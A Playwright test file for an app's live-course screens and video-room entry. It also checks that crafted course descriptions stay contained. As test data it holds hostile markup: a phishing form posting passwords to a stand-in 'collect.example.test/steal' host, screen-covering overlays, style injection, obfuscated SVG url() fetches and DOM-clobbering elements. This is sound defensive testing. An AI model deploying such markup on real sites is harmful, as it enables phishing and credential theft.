import assert from 'node:assert/strict';
import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { describe, it } from 'node:test';
import type { BrowserContext, Page } from 'playwright-core';
import { DIST } from '../tools/serve-static';
import { assertAccessible } from './axe';
import { browserSuite } from './harness';
import { fromMenu, onDashboard, shown, waitForPath } from './sweep-harness';

// The edge-case seed: the "Public speaking" course's rich text carries a script, a handler, a frame and a script link.
const suite = browserSuite({ edgeCases: true });
const { withPage } = suite;

const KIT_PATH = '/assets/live-video/zego-uikit-prebuilt.js';
const APP_ID = 123456789;
const SECRET = '0123456789abcdef0123456789abcdef';

/**
 * A stand-in for the live-video kit, served at the kit's address: it answers
 * as the kit does and writes down every call, with the container described.
 * It hands itself over through the kit file's own wrapper, which writes into
 * `module.exports` or `exports` when the page has globals of those names.
 */
const KIT_STAND_IN = `!function (e, t) {
  if ('object' == typeof exports && 'object' == typeof module) module.exports = t();
  else if ('function' == typeof define && define.amd) define([], t);
  else {
    var i = t();
    for (var A in i) ('object' == typeof exports ? exports : e)[A] = i[A];
  }
}('undefined' != typeof self ? self : this, function () {
  var calls = (window.__liveKitCalls = []);
  function describe(el) {
    return el && el.nodeType === 1
      ? { tag: el.tagName, id: el.id, inPage: document.contains(el), inRoom: !!el.closest('app-live-stream') }
      : el;
  }
  var ZegoUIKitPrebuilt = {
    LiveStreaming: 'LiveStreaming',
    Host: 'Host',
    Audience: 'Audience',
    generateKitTokenForTest: function () {
      calls.push(['token'].concat([].slice.call(arguments)));
      return 'stand-in-token';
    },
    create: function (token) {
      calls.push(['create', token]);
      return {
        joinRoom: function (config) {
          calls.push(['join', Object.assign({}, config, { container: describe(config.container) })]);
          config.container.textContent = 'Stand-in room';
        },
        destroy: function () {
          calls.push(['destroy']);
        },
      };
    },
  };
  return { ZegoUIKitPrebuilt: ZegoUIKitPrebuilt };
});`;

type KitCall = [string, ...unknown[]];

/** Serves the stand-in kit and, unless told otherwise, settings that name a live-video project. Counts kit fetches. */
async function standInKit(page: Page, withSettings = true): Promise<{ fetched: () => number }> {
  let fetched = 0;
  await page.route(`**${KIT_PATH}`, (route) => {
    fetched++;
    return route.fulfill({ contentType: 'text/javascript', body: KIT_STAND_IN });
  });
  if (withSettings) {
    await page.route('**/assets/settings.json', async (route) => {
      const res = await route.fetch();
      const settings = (await res.json()) as Record<string, unknown>;
      settings['live_video'] = { appID: APP_ID, serverSecret: SECRET };
      await route.fulfill({ response: res, json: settings });
    });
  }
  return { fetched: () => fetched };
}

const kitCalls = (page: Page) =>
  page.evaluate(() => (window as unknown as { __liveKitCalls?: KitCall[] }).__liveKitCalls ?? []);

const dashboard = (page: Page) => page.locator('app-course-dashboard');
const courseCard = (page: Page, name: string) =>
  dashboard(page).locator('.course-card', { has: page.locator('.course-name', { hasText: name }) });

async function liveCourses(page: Page, login: string): Promise<void> {
  await onDashboard(page, suite.stack, login);
  await fromMenu(page, 'Live Courses', '/course-dashboard');
  await shown(page, 'app-course-dashboard');
}

/** From the dashboard: a course's details, its "Schedule" view and the schedule at `row`. */
async function openSchedule(page: Page, course: string, row: number): Promise<void> {
  await courseCard(page, course).click();
  await waitForPath(page, '/course-details');
  await shown(page, 'app-course-details');
  const details = page.locator('app-course-details');
  await details.locator('ion-segment-button[value="schedule"]').click();
  await details.locator('.schedule-row').nth(row).click();
  await waitForPath(page, '/schedule-details');
  await shown(page, 'app-schedule-details');
}

async function backTo(page: Page, screen: string, path: string): Promise<void> {
  await page.locator(`app-${screen === 'room' ? 'live-stream' : screen} ion-back-button`).click();
  await waitForPath(page, path);
}

const HOST_JOIN = {
  container: { tag: 'DIV', id: 'root', inPage: true, inRoom: true },
  scenario: { mode: 'LiveStreaming', config: { role: 'Host' } },
  turnOnCameraWhenJoining: true,
  showMyCameraToggleButton: true,
  showAudioVideoSettingsButton: true,
  showScreenSharingButton: true,
  showTextChat: true,
  showUserList: true,
  showPreJoinView: false,
};
const AUDIENCE_JOIN = {
  container: { tag: 'DIV', id: 'root', inPage: true, inRoom: true },
  scenario: { mode: 'LiveStreaming', config: { role: 'Audience' } },
  showPreJoinView: false,
};

/** A 1 × 1 PNG, the outside picture's answer. */
const PIXEL = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==',
  'base64',
);

/** Markup that, shown as it is, restyles the app, phishes, covers the screen or navigates the app away. */
const RESTYLE = '<style>ion-toolbar{--background:#ff0000}body::after{content:"Banner";position:fixed;inset:0}</style>';
/** SVG whose presentation attributes fetch outside files, in the spellings that CSS reads as `url(`. */
const FETCHING_SVG =
  '<svg class="outside-svg" width="40" height="40"><rect width="40" height="40" ' +
  'fill="url(https://pictures.example.test/fill.svg#p)" mask="URL(https://pictures.example.test/mask.svg#m)" ' +
  'clip-path="\\75 rl(https://pictures.example.test/clip.svg#c)" ' +
  'filter="url(https://pictures.example.test/filter.svg#f)" stroke="url(https://pictures.example.test/stroke.svg#s)"></rect>' +
  '<path d="M0 0L40 40" stroke="black" marker-start="u\\rl(https://pictures.example.test/start.svg#k)" ' +
  'marker-mid="url(https://pictures.example.test/mid.svg#k)" marker-end="url(https://pictures.example.test/end.svg#k)"></path></svg>';
const CRAFTED = {
  short_description: `<p>Before the class</p>${RESTYLE}${FETCHING_SVG}<p><a class="outside-link" href="https://outside.example.test/card">Read more</a></p>`,
  description:
    `<p>Before the class</p>${RESTYLE}` +
    '<form action="https://collect.example.test/steal" method="post"><p>Sign in again</p>' +
    '<input name="login"><input type="password" name="password"><button type="submit">Sign in</button></form>' +
    '<div class="cover" style="position:fixed;inset:0;z-index:99999;background:rgb(0, 0, 255)">cover</div>' +
    '<p><img class="outside-picture" src="https://pictures.example.test/course.png" alt="Course"></p>',
  schedule:
    '<p><a class="outside-link" href="https://outside.example.test/schedule">Notes</a></p>' +
    '<img class="outside-picture" src="https://pictures.example.test/schedule.png" alt="Schedule">',
};

/**
 * Gives the course "Physics live" the crafted descriptions and answers every outside address here: pictures with a
 * pixel, pages with a line of text. Hands back the outside requests with their referrer.
 */
async function craftedCourse(context: BrowserContext): Promise<{ url: string; referer?: string; method: string }[]> {
  const outside: { url: string; referer?: string; method: string }[] = [];
  await context.route(
    (url) => url.hostname.endsWith('.example.test'),
    async (route) => {
      const request = route.request();
      const headers = await request.allHeaders();
      outside.push({ url: request.url(), referer: headers['referer'], method: request.method() });
      if (request.url().endsWith('.png')) return route.fulfill({ contentType: 'image/png', body: PIXEL });
      return route.fulfill({ contentType: 'text/html', body: '<p>Outside page</p>' });
    },
  );
  await context.route(
    (url) => url.pathname === '/api/livestream/getCourses',
    async (route) => {
      const res = await route.fetch();
      const reply = (await res.json()) as { result: { data: { course_list: Record<string, unknown>[] } } };
      const course = reply.result.data.course_list.find((c) => c['name'] === 'Physics live')!;
      course['short_description'] = CRAFTED.short_description;
      course['description'] = CRAFTED.description;
      (course['schedule_info'] as Record<string, unknown>[])[0]['description'] = CRAFTED.schedule;
      await route.fulfill({ response: res, json: reply });
    },
  );
  return outside;
}

/** What a crafted box may have changed outside itself, and what of it is left inside. */
async function boxReport(page: Page, box: string) {
  return page.evaluate((selector) => {
    const el = document.querySelector(selector)!;
    const header = document.querySelector('ion-router-outlet > .ion-page:not(.ion-page-hidden) ion-header')!;
    const h = header.getBoundingClientRect();
    const atHeader = document.elementFromPoint(h.left + h.width / 2, h.top + h.height / 2);
    const toolbar = header.querySelector('ion-toolbar')!;
    const b = el.getBoundingClientRect();
    const cover = el.querySelector('.cover')?.getBoundingClientRect();
    return {
      left: [...el.querySelectorAll('style, form, input, button, link, meta, base')].map((n) => n.localName),
      toolbarRed: getComputedStyle(toolbar).getPropertyValue('--background').trim() === '#ff0000',
      banner: getComputedStyle(document.body, '::after').content,
      headerFree: !!atHeader && !atHeader.closest('.rich-text'),
      coverInside:
        !cover || (cover.top >= b.top && cover.bottom <= b.bottom && cover.left >= b.left && cover.right <= b.right),
    };
  }, box);
}

describe('live courses', () => {
  it('shows the courses with the company picture, then the category tree with nested accordions and leaves', async () => {
    await withPage(async (page, errors) => {
      await liveCourses(page, 'teacher');
      const first = courseCard(page, 'Physics live');
      await first.waitFor();
      // The category list is asked first, the courses once its reply is in; neither has parameters of its own.
      const asked = (await suite.stack.requests()).filter((r) => r.path.startsWith('/api/livestream/'));
      assert.deepEqual(
        asked.map((r) => [r.path, JSON.stringify(r.params)]),
        [
          ['/api/livestream/getCategory', '{"context":{"allowed_company_ids":[1]}}'],
          ['/api/livestream/getCourses', '{"context":{"allowed_company_ids":[1]}}'],
        ],
      );
      assert.deepEqual(
        (await dashboard(page).locator('.course-name').allTextContents()).map((t) => t.trim()),
        ['Physics live', 'Public speaking', 'Music appreciation', 'Chess club'],
      );
      const avatar = await first.locator('ion-avatar img').getAttribute('src');
      assert.match(avatar ?? '', /model=res\.company/);
      // The harmless markup of the short description shows as formatted text.
      assert.equal((await first.locator('.course-short-description b').textContent())?.trim(), 'motion');

      await dashboard(page).locator('ion-segment-button[value="category"]').click();
      await page.waitForFunction(() => document.querySelectorAll('app-course-dashboard .course-card').length === 0);
      const science = dashboard(page).locator('ion-accordion', {
        has: page.locator(':scope > .category-node .category-name', { hasText: 'Science' }),
      });
      await science.locator(':scope > .category-node').click();
      const physics = science.locator('ion-accordion', {
        has: page.locator(':scope > .category-node .category-name', { hasText: 'Physics' }),
      });
      await physics.locator(':scope > .category-node').click();
      const leaves = physics.locator('.category-leaf .category-name');
      await leaves.first().waitFor();
      assert.deepEqual(
        (await leaves.allTextContents()).map((t) => t.trim()),
        ['Mechanics', 'Optics'],
      );
      // A category whose children list is empty is a plain row, not an accordion; tapping it does nothing.
      const arts = dashboard(page).locator('.category-leaf', { hasText: 'Arts' });
      assert.equal(await arts.count(), 1);
      assert.equal(await dashboard(page).locator('ion-accordion', { hasText: 'Arts' }).count(), 0);
      await arts.click();
      assert.equal(new URL(page.url()).pathname, '/course-dashboard');
      assert.deepEqual(errors, []);
    });
  });

  it('"Start" enters the room as host and "Join" as audience, with the signed-in user, and leaving ends the call', async () => {
    await withPage(async (page, errors) => {
      const kit = await standInKit(page);
      await liveCourses(page, 'teacher');
      await courseCard(page, 'Physics live').waitFor();
      assert.equal(kit.fetched(), 0, 'the kit is not fetched before the room');

      // Physics live: host only.
      await openSchedule(page, 'Physics live', 0);
      const schedule = page.locator('app-schedule-details');
      assert.equal(await schedule.locator('.join-button').count(), 0);
      await schedule.locator('.start-button').click();
      await waitForPath(page, '/live-stream');
      await page.locator('app-live-stream #root', { hasText: 'Stand-in room' }).waitFor();
      await assertAccessible(page, 'live room');
      await backTo(page, 'room', '/schedule-details');
      const hostCalls = await kitCalls(page);
      assert.deepEqual(hostCalls, [
        ['token', APP_ID, SECRET, 'TestRoom', '3', 'Rahul Nair'],
        ['create', 'stand-in-token'],
        ['join', HOST_JOIN],
        ['destroy'],
      ]);

      // Public speaking: participant only.
      await backTo(page, 'schedule-details', '/course-details');
      await backTo(page, 'course-details', '/course-dashboard');
      await openSchedule(page, 'Public speaking', 0);
      assert.equal(await schedule.locator('.start-button').count(), 0);
      await schedule.locator('.join-button').click();
      await waitForPath(page, '/live-stream');
      await page.locator('app-live-stream #root', { hasText: 'Stand-in room' }).waitFor();
      await fromMenu(page, 'Dashboard', '/admin-dashboard');
      const audienceCalls = (await kitCalls(page)).slice(hostCalls.length);
      assert.deepEqual(audienceCalls, [
        ['token', APP_ID, SECRET, 'TestRoom', '3', 'Rahul Nair'],
        ['create', 'stand-in-token'],
        ['join', AUDIENCE_JOIN],
        ['destroy'],
      ]);
      assert.equal(kit.fetched(), 1, 'the kit is fetched once');
      assert.deepEqual(errors, []);
    });
  });

  it('a course marked both host and participant offers both; one marked neither offers none', async () => {
    await withPage(async (page, errors) => {
      await liveCourses(page, 'teacher');
      await courseCard(page, 'Music appreciation').waitFor();
      await openSchedule(page, 'Music appreciation', 0);
      const schedule = page.locator('app-schedule-details');
      assert.deepEqual(
        [await schedule.locator('.start-button').count(), await schedule.locator('.join-button').count()],
        [1, 1],
      );
      await backTo(page, 'schedule-details', '/course-details');
      await backTo(page, 'course-details', '/course-dashboard');
      await openSchedule(page, 'Chess club', 0);
      assert.deepEqual(
        [await schedule.locator('.start-button').count(), await schedule.locator('.join-button').count()],
        [0, 0],
      );
      assert.deepEqual(errors, []);
    });
  });

  it('the course and schedule HTML keeps its harmless markup, and nothing of the hostile markup acts', async () => {
    await withPage(async (page, errors) => {
      await liveCourses(page, 'teacher');
      await courseCard(page, 'Public speaking').waitFor();
      await courseCard(page, 'Public speaking').click();
      await shown(page, 'app-course-details');
      const details = page.locator('app-course-details');
      const description = details.locator('.course-description');
      await description.locator('p', { hasText: 'Speak with confidence' }).waitFor();
      // The hostile picture came with the course: it stays, without its handler.
      await description.locator('img[src="x"]').waitFor({ state: 'attached' });
      await details.locator('ion-segment-button[value="schedule"]').click();
      const states = (await details.locator('.schedule-state').allTextContents()).map((t) => t.trim());
      assert.ok(states.length > 0 && states.every((s) => /^([A-Z][a-z]*)( [A-Z][a-z]*)*$/.test(s)), String(states));
      for (let row = 0; row < (await details.locator('.schedule-row').count()); row++) {
        await details.locator('.schedule-row').nth(row).click();
        await shown(page, 'app-schedule-details');
        await page.locator('app-schedule-details .schedule-description').waitFor({ state: 'attached' });
        await backTo(page, 'schedule-details', '/course-details');
      }
      const found = await page.evaluate(() => ({
        ran: typeof (window as unknown as { __course_html_ran?: unknown }).__course_html_ran,
        scripts: [...document.querySelectorAll('script')].filter((s) => s.textContent?.includes('__course_html_ran'))
          .length,
        frames: document.querySelectorAll('iframe').length,
        handlers: document.body.querySelectorAll('[onerror], [onclick], [onload]').length,
        scriptLinks: [...document.querySelectorAll('a')].filter((a) =>
          /^\s*javascript:/i.test(a.getAttribute('href') ?? ''),
        ).length,
      }));
      assert.deepEqual(found, { ran: 'undefined', scripts: 0, frames: 0, handlers: 0, scriptLinks: 0 });
      assert.deepEqual(
        errors.filter((e) => !/\/x$/.test(e)),
        [],
      );
    });
  });

  it('crafted descriptions stay inside their boxes: no restyling, no form, no cover, links outside the app, pictures without referrer', async () => {
    await withPage(async (page, errors, context) => {
      const outside = await craftedCourse(context);
      await liveCourses(page, 'teacher');
      const card = courseCard(page, 'Physics live');
      await card.locator('.course-short-description .outside-link').waitFor();
      await card.locator('.course-short-description .outside-svg rect').waitFor();
      const contained = { left: [], toolbarRed: false, banner: 'none', headerFree: true, coverInside: true };
      assert.deepEqual(await boxReport(page, 'app-course-dashboard .course-short-description'), contained);

      // A tapped link opens outside the app; the app stays on its screen (the card's own tap does not follow).
      const tapped = [
        ['card', () => card.locator('.outside-link').click(), '/course-dashboard'],
        ['schedule', () => page.locator('app-schedule-details .outside-link').click(), '/schedule-details'],
      ] as const;
      const opened: string[] = [];
      const follow = async ([, tap, path]: (typeof tapped)[number]) => {
        const tab = context.waitForEvent('page');
        await tap();
        const other = await tab;
        await other.waitForLoadState();
        opened.push(other.url());
        assert.equal(await other.evaluate(() => window.opener), null);
        await other.close();
        assert.equal(new URL(page.url()).pathname, path);
      };
      await follow(tapped[0]);

      await card.click();
      await shown(page, 'app-course-details');
      const picture = page.locator('app-course-details .course-description .outside-picture');
      await picture.waitFor();
      await page.waitForFunction(
        () => (document.querySelector('app-course-details .outside-picture') as HTMLImageElement | null)?.complete,
      );
      assert.equal(await picture.evaluate((img: HTMLImageElement) => img.naturalWidth), 1);
      assert.deepEqual(await boxReport(page, 'app-course-details .course-description'), contained);
      assert.equal(await page.locator('input[type="password"]').count(), 0);

      const details = page.locator('app-course-details');
      await details.locator('ion-segment-button[value="schedule"]').click();
      await details.locator('.schedule-row').first().click();
      await shown(page, 'app-schedule-details');
      await page.locator('app-schedule-details .outside-picture').waitFor();
      assert.deepEqual(await boxReport(page, 'app-schedule-details .schedule-description'), contained);
      await follow(tapped[1]);

      assert.deepEqual(opened, ['https://outside.example.test/card', 'https://outside.example.test/schedule']);
      // Nothing was posted, the SVG fetched nothing; the pictures and the opened pages were asked for without the
      // app's address.
      assert.deepEqual(
        outside.map((r) => [r.method, new URL(r.url).pathname, r.referer]),
        [
          ['GET', '/card', undefined],
          ['GET', '/course.png', undefined],
          ['GET', '/schedule.png', undefined],
          ['GET', '/schedule', undefined],
        ],
      );
      assert.deepEqual(errors, []);
    });
  });

  it('a course whose description names page globals leaves the room as it is: the kit loads and the room is drawn', async () => {
    await withPage(async (page, errors) => {
      const kit = await standInKit(page);
      // `exports` and `module` as globals of the page would take the kit's file for a module and keep it from the page.
      await page.route(
        (url) => url.pathname === '/api/livestream/getCourses',
        async (route) => {
          const res = await route.fetch();
          const reply = (await res.json()) as { result: { data: { course_list: Record<string, unknown>[] } } };
          const course = reply.result.data.course_list.find((c) => c['name'] === 'Physics live')!;
          course['short_description'] = '<p>Named</p><img id="exports" alt="e"><img name="module" alt="m">';
          await route.fulfill({ response: res, json: reply });
        },
      );
      await liveCourses(page, 'teacher');
      await courseCard(page, 'Physics live').locator('img[alt="m"]').waitFor({ state: 'attached' });
      assert.deepEqual(await page.evaluate(() => ['exports', 'module'].map((name) => typeof (window as never)[name])), [
        'undefined',
        'undefined',
      ]);
      await openSchedule(page, 'Physics live', 0);
      await page.locator('app-schedule-details .start-button').click();
      await waitForPath(page, '/live-stream');
      await page.locator('app-live-stream #root', { hasText: 'Stand-in room' }).waitFor();
      assert.deepEqual(
        (await kitCalls(page)).map(([call]) => call),
        ['token', 'create', 'join'],
      );
      assert.equal(kit.fetched(), 1);
      assert.deepEqual(errors, []);
    });
  });

  it('the room without live-video settings says so and loads no kit; typed without a state it goes to the dashboard', async () => {
    await withPage(async (page, errors) => {
      const kit = await standInKit(page, false);
      await liveCourses(page, 'teacher');
      await courseCard(page, 'Physics live').waitFor();
      await openSchedule(page, 'Physics live', 0);
      await page.locator('app-schedule-details .start-button').click();
      await waitForPath(page, '/live-stream');
      await page
        .locator('app-live-stream .live-video-unset', { hasText: 'Live video is not set up for this app.' })
        .waitFor();
      await backTo(page, 'room', '/schedule-details');

      await page.evaluate(() => {
        history.pushState(null, '', '/live-stream');
        dispatchEvent(new PopStateEvent('popstate'));
      });
      await waitForPath(page, '/course-dashboard');
      await page.evaluate(() => {
        history.pushState(null, '', '/schedule-details');
        dispatchEvent(new PopStateEvent('popstate'));
      });
      await waitForPath(page, '/course-dashboard');
      assert.equal(kit.fetched(), 0);
      assert.deepEqual(await kitCalls(page), []);
      assert.deepEqual(errors, []);
    });
  });

  it('the kit ships with the build as a file of its own, outside every code chunk', async () => {
    const res = await fetch(suite.stack.url + KIT_PATH);
    assert.equal(res.status, 200);
    assert.match(await res.text(), /【ZEGOCLOUD】/);
    const chunks = readdirSync(DIST).filter((f) => f.endsWith('.js'));
    assert.ok(chunks.length > 0);
    for (const chunk of chunks) {
      assert.doesNotMatch(readFileSync(join(DIST, chunk), 'utf8'), /【ZEGOCLOUD】/, chunk);
    }
  });
});
